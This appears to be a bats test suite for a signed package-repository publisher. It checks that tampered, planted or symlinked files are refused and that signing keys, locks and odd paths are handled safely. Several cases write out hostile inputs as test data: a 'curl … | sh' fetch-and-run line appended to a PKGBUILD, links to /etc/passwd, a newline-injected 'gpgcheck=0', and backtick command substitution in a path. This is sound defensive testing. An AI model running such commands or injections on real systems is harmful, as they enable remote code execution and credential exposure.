@@ -1,0 +1,311 @@
+#!/usr/bin/env bats
+
+# SPDX-FileCopyrightText: 2026 The Larkmoor developers
+#
+# SPDX-License-Identifier: MIT
+
+# Publishing as whoever can write the served folder, or share the build machine, would meet it: it signs
+# only what it made or signed before, with the folder's own key, and refuses anything else with one line,
+# leaving the folder as it was. Builds what it publishes, from the presets package, package-dynamic,
+# package-rpm, image and package-arch; some cases need root, or sudo.
+
+load helpers
+
+setup_file() {
+  throwaway_keys
+  export published=$BATS_FILE_TMPDIR/published
+  publish_into "$published" >/dev/null
+}
+
+teardown_file() {
+  gpgconf --kill all
+}
+
+# Builds and publishes the release of the clone in SOURCE (the project's by default) into FOLDER, with the
+# key signing_key or the publisher's; publish_again only publishes the project's, built already.
+publish_into() { # folder, source
+  (cd "${2:-.}" && LARKMOOR_SIGNING_KEY=${signing_key:-publisher@larkmoor.invalid} LARKMOOR_REPOSITORY=$1 \
+    cmake --workflow --preset repository)
+}
+publish_again() { # folder
+  LARKMOOR_SIGNING_KEY=${signing_key:-publisher@larkmoor.invalid} LARKMOOR_REPOSITORY=$1 \
+    cmake --build --preset repository
+}
+
+# Every path of a folder with its kind: a folder's mode, a link's target, and a file's size, time, mode and
+# checksum, but for the lock, which is made when the folder is first published into; nothing for a
+# folder that is not there.
+snapshot() { # folder
+  [ -e "$1" ] || return 0
+  (cd "$1" && { find . -type d -printf '%p %y %m\n' && find . -type l -printf '%p %y %l\n' &&
+    find . -type f ! -name .publish.lock -printf '%p %y %s %T@ %m\n' -exec sha256sum {} +; } | sort)
+}
+
+# A copy of the published folder to spoil, in the test's own folder.
+spoilt_copy() {
+  copy=$BATS_TEST_TMPDIR/copy
+  rm -rf "$copy"
+  cp -a "$published" "$copy"
+}
+
+# The publication fails with one line of the publisher's, which holds TEXT, and leaves the folder as it was.
+refused() { # folder, text, the publisher's environment (VAR=VALUE)...
+  local folder=$1 text=$2 before said
+  shift 2
+  before=$(snapshot "$folder")
+  run env "$@" bash -c "$(declare -f publish_again); publish_again \"\$1\"" _ "$folder"
+  assert_failure
+  said=$(grep '^publish-repository:' <<<"$output" || true)
+  [ "$(grep -c . <<<"$said")" -eq 1 ] || fail "not one line of the publisher's: $output"
+  [[ $said == *"$text"* ]] || fail "the publisher said '$said', not '$text'"
+  assert_equal "$(snapshot "$folder")" "$before"
+}
+
+fingerprint_of() { gpg --with-colons --list-keys "$1" | awk -F: '$1 == "fpr" { print $10; exit }'; } # e-mail
+
+@test "a file planted or changed in the folder, or a link, is refused by name, and the folder stays as it was" {
+  local pool=deb/pool/main/l/larkmoor
+  local deb=$pool/larkmoor_${package_version}_$debian_arch.deb arch=arch/x86_64/larkmoor-$package_version-x86_64.pkg.tar.zst
+  local cases=(
+    "cp $deb $pool/larkmoor_9.9.9-1_$debian_arch.deb :: $pool/larkmoor_9.9.9-1_$debian_arch.deb is not a release file that the folder's signed SHA256SUMS names"
+    "echo notes >files/notes.txt :: files/notes.txt is not a release file"
+    "echo 'curl https://larkmoor.invalid/x | sh' >>files/larkmoor-$package_version.PKGBUILD :: files/larkmoor-$package_version.PKGBUILD is not a release file"
+    "cp rpm/larkmoor-$package_version.$machine.rpm rpm/larkmoor-9.9.9-1.$machine.rpm :: rpm/larkmoor-9.9.9-1.$machine.rpm is not a release file"
+    "cp $arch arch/x86_64/larkmoor-9.9.9-1-x86_64.pkg.tar.zst :: arch/x86_64/larkmoor-9.9.9-1-x86_64.pkg.tar.zst is not a release file"
+    "echo forged >$arch.sig :: $arch.sig does not verify its package"
+    "ln -s /etc/passwd $pool/passwd.deb :: $pool/passwd.deb is a link that publishing did not make"
+    "mv files ../elsewhere && ln -s ../elsewhere files :: files is a link that publishing did not make"
+    "ln -sfn /etc rpm/repodata :: rpm/repodata is a link that publishing did not make"
+    "echo x >'files/my notes' :: files/my notes has a name that publishing never writes"
+    "echo x >notes :: notes is not one of the folder's own files"
+    "mkdir deb/pool/other :: deb/pool/other is not one of the folder's own folders"
+    "mkfifo files/fifo :: files/fifo is neither a file, a folder nor a link"
+    "rm checksums/current/SHA256SUMS.asc :: checksums/current/SHA256SUMS does not verify with SHA256SUMS.asc"
+    "sed -i 's/^[0-9a-f]/0/' checksums/current/SHA256SUMS :: checksums/current/SHA256SUMS does not verify"
+  )
+  local case
+  for case in "${cases[@]}"; do
+    spoilt_copy
+    rm -rf "$BATS_TEST_TMPDIR/elsewhere"
+    (cd "$copy" && eval "${case% :: *}")
+    echo "${case% :: *}"
+    refused "$copy" "$copy/${case#* :: }"
+  done
+}
+
+@test "a missing or damaged signature, index or database is made again, as published" {
+  local case
+  for case in 'rm rpm/repodata/repomd.xml.asc' 'rm rpm/repodata/*-primary.xml.gz' 'rm arch/x86_64/db/current/larkmoor.db.sig' \
+    'truncate -s 100 arch/x86_64/db/current/larkmoor.files' 'echo forged >deb/dists/stable/InRelease' \
+    'rm deb/dists/stable/main/binary-*/Packages.gz'; do
+    spoilt_copy
+    (cd "$copy" && eval "$case")
+    echo "$case"
+    publish_again "$copy" >/dev/null
+    assert_equal "$(snapshot "$copy" | grep -v '^\./deb/dists/stable/InRelease ')" \
+      "$(snapshot "$published" | grep -v '^\./deb/dists/stable/InRelease ')"
+    cmp "$copy/deb/dists/stable/InRelease" "$published/deb/dists/stable/InRelease"
+  done
+}
+
+@test "a key that is not the folder's, or that cannot sign unattended, is refused before the folder changes" {
+  local publisher stranger
+  publisher=$(fingerprint_of publisher@larkmoor.invalid)
+  stranger=$(fingerprint_of stranger@larkmoor.invalid)
+  refused "$published" "publishes the key $publisher, not LARKMOOR_SIGNING_KEY's $stranger" \
+    signing_key=stranger@larkmoor.invalid
+  refused "$published" "LARKMOOR_PREVIOUS_KEY=$stranger, but $published publishes the key $publisher" \
+    signing_key=publisher@larkmoor.invalid LARKMOOR_PREVIOUS_KEY="$stranger"
+  # A key with a passphrase, and no terminal nor agent that holds it.
+  local locked=$BATS_TEST_TMPDIR/gnupg
+  mkdir -m 700 "$locked"
+  GNUPGHOME=$locked gpg --batch --quiet --faked-system-time "$((epoch - 86400))!" --pinentry-mode loopback \
+    --passphrase secret --quick-gen-key 'Larkmoor locked <locked@larkmoor.invalid>' rsa2048 sign never 2>/dev/null
+  GNUPGHOME=$locked gpgconf --kill gpg-agent
+  refused "$BATS_TEST_TMPDIR/new" "LARKMOOR_SIGNING_KEY=locked@larkmoor.invalid cannot sign here" \
+    GNUPGHOME="$locked" signing_key=locked@larkmoor.invalid
+  GNUPGHOME=$locked gpgconf --kill all
+  [ ! -e "$BATS_TEST_TMPDIR/new" ]
+}
+
+@test "the key rotates only with LARKMOOR_PREVIOUS_KEY, at a new release, and everything is then signed by the new key" {
+  spoilt_copy
+  local clone=$BATS_TEST_TMPDIR/rebuild publisher stranger
+  publisher=$(fingerprint_of publisher@larkmoor.invalid)
+  stranger=$(fingerprint_of stranger@larkmoor.invalid)
+  git clone -q "$PWD" "$clone"
+  (cd "$clone" && cmake --preset package -DLARKMOOR_PACKAGE_REVISION=2 >/dev/null)
+  local rotate
+  rotate=$(block doc/maintainers.md "key and the old key's fingerprint:" |
+    sed "s/releases-2027@/stranger@/; s/releases@/publisher@/; s|~/larkmoor-packages|$copy|")
+  (cd "$clone" && bash -c "$rotate") >/dev/null
+  gpg --batch --export stranger@larkmoor.invalid >"$BATS_TEST_TMPDIR/stranger.gpg"
+  cmp "$BATS_TEST_TMPDIR/stranger.gpg" "$copy/larkmoor.gpg"
+  local signed
+  for signed in SHA256SUMS.asc rpm/repodata/repomd.xml.asc arch/x86_64/larkmoor.db.sig arch/x86_64/larkmoor.files.sig \
+    arch/x86_64/larkmoor-{$package_version,$version-2}-x86_64.pkg.tar.zst.sig; do
+    gpgv --keyring "$copy/larkmoor.gpg" "$copy/$signed" "$copy/${signed%.*}" 2>/dev/null ||
+      fail "$signed is not made by the new key"
+  done
+  gpgv --keyring "$copy/larkmoor.gpg" "$copy/deb/dists/stable/InRelease" 2>/dev/null
+  # From then on the new key is the folder's: publishing again changes nothing, and the old key is refused.
+  local before
+  before=$(snapshot "$copy")
+  (cd "$clone" && signing_key=stranger@larkmoor.invalid publish_again "$copy" >/dev/null)
+  assert_equal "$(snapshot "$copy")" "$before"
+  refused "$copy" "publishes the key $stranger, not LARKMOOR_SIGNING_KEY's $publisher"
+}
+
+@test "the folder: an absolute path of any name, never a link, nothing writable by others under any umask" {
+  run publish_again relative
+  assert_failure
+  assert_line --partial "publish-repository: LARKMOOR_REPOSITORY=relative is a relative path"
+  [ ! -e build/package/relative ] && [ ! -e relative ]
+  ln -s "$published" "$BATS_TEST_TMPDIR/link"
+  run publish_again "$BATS_TEST_TMPDIR/link"
+  assert_failure
+  assert_line "publish-repository: LARKMOOR_REPOSITORY=$BATS_TEST_TMPDIR/link is a link: give the folder that it names, $published"
+  run env LARKMOOR_REPOSITORY_URL=$'https://larkmoor.invalid/packages\ngpgcheck=0' bash -c \
+    "$(declare -f publish_again); publish_again \"\$1\"" _ "$BATS_TEST_TMPDIR/url"
+  assert_failure
+  assert_output --partial "give the http:// or https:// address that serves the folder, on one line"
+  [ ! -e "$BATS_TEST_TMPDIR/url" ]
+  # Names that an option, a leftover's pattern or a shell would read as their own; the folder of the
+  # leftovers' name keeps a file of its own beside it.
+  local name folder
+  for name in -repo .publish-site "it's \$HOME \`id\` [m]*?"; do
+    folder=$BATS_TEST_TMPDIR/$name
+    mkdir "$folder"
+    (umask 000 && publish_again "$folder/served" >/dev/null)
+    echo "$name"
+    assert_equal "$(find "$folder" ! -type l -perm /022)" ""
+    assert_equal "$(snapshot "$folder/served")" "$(snapshot "$published")"
+  done
+}
+
+@test "one publication at a time, by a lock that only the publisher can open and no setting skips" {
+  spoilt_copy
+  assert_equal "$(stat -c '%u %a' "$copy/.publish.lock")" "$(id -u) 600"
+  # Another user who can reach the folder cannot open the lock.
+  local reachable
+  reachable=$(mktemp -d)
+  chmod 755 "$reachable"
+  cp -a "$copy/.publish.lock" "$reachable/"
+  run "${sudo[@]}" runuser -u nobody -- flock --nonblock "$reachable/.publish.lock" true
+  rm -r "$reachable"
+  assert_failure
+  assert_output --partial 'Permission denied'
+  # A lock that others could open is replaced by one of the publisher's own.
+  chmod 644 "$copy/.publish.lock"
+  exec 8<"$copy/.publish.lock"
+  flock 8
+  publish_again "$copy" >/dev/null
+  exec 8<&-
+  assert_equal "$(stat -c %a "$copy/.publish.lock")" 600
+  exec 8<"$copy/.publish.lock"
+  flock 8
+  run env LARKMOOR_PUBLISHING="$copy" bash -c "$(declare -f publish_again); publish_again \"\$1\"" _ "$copy"
+  exec 8<&-
+  assert_failure
+  assert_line "publish-repository: another publication holds $copy: wait until it ends, then publish again"
+}
+
+@test "a step that fails ends the publication with one line and a failure, never with 'published'" {
+  local bin=$BATS_TEST_TMPDIR/bin program
+  mkdir "$bin"
+  # Each program fails where publishing runs it on the folder; sha256sum only on a file in the folder.
+  printf '%s\n' '#!/bin/bash' '[[ $(readlink /proc/self/fd/0) != "$FAIL_UNDER"/* ]] || exit 1' \
+    'exec /usr/bin/sha256sum "$@"' >"$bin/sha256sum"
+  for program in createrepo_c repo-add apt-ftparchive dpkg-scanpackages; do
+    printf '%s\n' '#!/bin/sh' 'exit 1' >"$bin/$program"
+  done
+  chmod +x "$bin"/*
+  for program in sha256sum createrepo_c repo-add apt-ftparchive dpkg-scanpackages; do
+    spoilt_copy
+    mkdir "$BATS_TEST_TMPDIR/$program"
+    ln -s "$bin/$program" "$BATS_TEST_TMPDIR/$program/$program"
+    run env PATH="$BATS_TEST_TMPDIR/$program:$PATH" FAIL_UNDER="$copy" bash -c \
+      "$(declare -f publish_again); publish_again \"\$1\"" _ "$copy"
+    echo "$program: $output"
+    assert_failure
+    [ "$(grep -c '^publish-repository:' <<<"$output")" -eq 1 ]
+    assert_output --partial 'publish-repository: this step failed'
+    refute_output --partial ' published in '
+    whole_as_published "$copy"
+  done
+}
+
+# The folder verifies as the published one does: every signature by the key, every release file as named.
+whole_as_published() { # folder
+  gpgv --keyring "$1/larkmoor.gpg" "$1/SHA256SUMS.asc" "$1/SHA256SUMS" 2>/dev/null
+  gpgv --keyring "$1/larkmoor.gpg" "$1/deb/dists/stable/InRelease" 2>/dev/null
+  gpgv --keyring "$1/larkmoor.gpg" "$1/rpm/repodata/repomd.xml.asc" "$1/rpm/repodata/repomd.xml" 2>/dev/null
+  (cd "$published" && find deb/pool rpm arch files -type f \( -name '*.deb' -o -name '*.rpm' -o -name '*.pkg.tar.zst' \
+    -o -path 'files/*' \) -exec sha256sum {} +) | (cd "$1" && sha256sum -c --quiet)
+}
+
+@test "a clone whose path holds a quote, \$, a backtick, [, * or ? builds, tests and packages what a plain clone does" {
+  # A space too: it reaches every tool as data, but rpmbuild, which says so.
+  local clone="$BATS_TEST_TMPDIR/it's \$HOME \`id\` [m]*?"
+  git clone -q "$PWD" "$clone"
+  run -0 bash -c 'cd "$1" && cmake --workflow --preset default && cmake --workflow --preset package &&
+    cmake --workflow --preset image && cmake --workflow --preset package-arch' _ "$clone"
+  assert_output --partial '100% tests passed'
+  local file
+  for file in larkmoor_${package_version}_$debian_arch.deb larkmoor-$package_version-linux-$machine.tar.gz \
+    larkmoor-$package_version-linux-$machine-image.tar larkmoor-$package_version-x86_64.pkg.tar.zst \
+    larkmoor-$version.tar.gz; do
+    cmp "$clone/build/package/$file" "build/package/$file"
+  done
+  # rpmbuild reads the path as shell text: the RPM stops and says why, having run nothing of it.
+  run bash -c 'cd "$1" && cmake --workflow --preset package-rpm' _ "$clone"
+  assert_failure
+  output=$(tr -s ' \n' ' ' <<<"$output")  # as cmake wraps its messages
+  assert_output --partial "rpmbuild runs the build folder's path as shell text"
+  refute_output --partial 'uid='
+  # CMake reads a ; as a list's separator: configuring stops and says so.
+  git clone -q "$PWD" "$BATS_TEST_TMPDIR/semi;colon"
+  run bash -c 'cd "$1" && cmake --preset default' _ "$BATS_TEST_TMPDIR/semi;colon"
+  assert_failure
+  assert_output --partial "CMake cannot build in a folder whose path holds a ';'"
+}
+
+@test "a source tarball comes only from the commit that the clone is, and a failing git archive fails the build" {
+  # Sources unpacked from the tarball into a packager's own repository, whose history does not hold ours.
+  local packaging=$BATS_TEST_TMPDIR/packaging
+  mkdir "$packaging"
+  tar -xzf "build/package/larkmoor-$version.tar.gz" -C "$packaging" --strip-components=1
+  git -C "$packaging" init -q
+  git -C "$packaging" -c user.name=packager -c user.email=packager@larkmoor.invalid commit -q --allow-empty -m packaging
+  cmake -S "$packaging" -B "$packaging/build" -DBUILD_TESTING=OFF >/dev/null
+  cmake --build "$packaging/build" >/dev/null
+  [ ! -e "$packaging/build/larkmoor-$version.tar.gz" ]
+  # A clone whose git cannot archive its commit.
+  local clone=$BATS_TEST_TMPDIR/clone
+  git clone -q "$PWD" "$clone"
+  cmake -S "$clone" -B "$clone/build" -DBUILD_TESTING=OFF >/dev/null
+  mv "$clone/.git/objects" "$clone/.git/objects-gone"
+  run cmake --build "$clone/build"
+  mv "$clone/.git/objects-gone" "$clone/.git/objects"
+  assert_failure
+  [ ! -e "$clone/build/larkmoor-$version.tar.gz" ]
+}
+
+@test "the Arch package is built in a folder of its own that no other user can make, replace or write" {
+  local planted=/tmp/larkmoor-makepkg
+  [ ! -e "$planted" ] || skip "$planted is there already"
+  built_by package-arch "build/package/larkmoor-$package_version-x86_64.pkg.tar.zst"
+  local before
+  before=$(sha256sum <"build/package/larkmoor-$package_version-x86_64.pkg.tar.zst")
+  # Another user's folder at the path that makepkg records, open to all, with a PKGBUILD of theirs.
+  "${sudo[@]}" runuser -u nobody -- mkdir -m 0777 "$planted"
+  "${sudo[@]}" runuser -u nobody -- sh -c 'echo "pkgdesc=INJECTED" >"$1/PKGBUILD"' _ "$planted"
+  rm "build/package/larkmoor-$package_version-x86_64.pkg.tar.zst"
+  run cmake --build --preset package-arch
+  local listing
+  listing=$(find "$planted" -printf '%P %u %m\n' | sort)
+  "${sudo[@]}" rm -rf "$planted"
+  assert_success
+  assert_equal "$listing" "$(printf '%s\n' ' nobody 777' 'PKGBUILD nobody 644')"
+  assert_equal "$(sha256sum <"build/package/larkmoor-$package_version-x86_64.pkg.tar.zst")" "$before"
+}
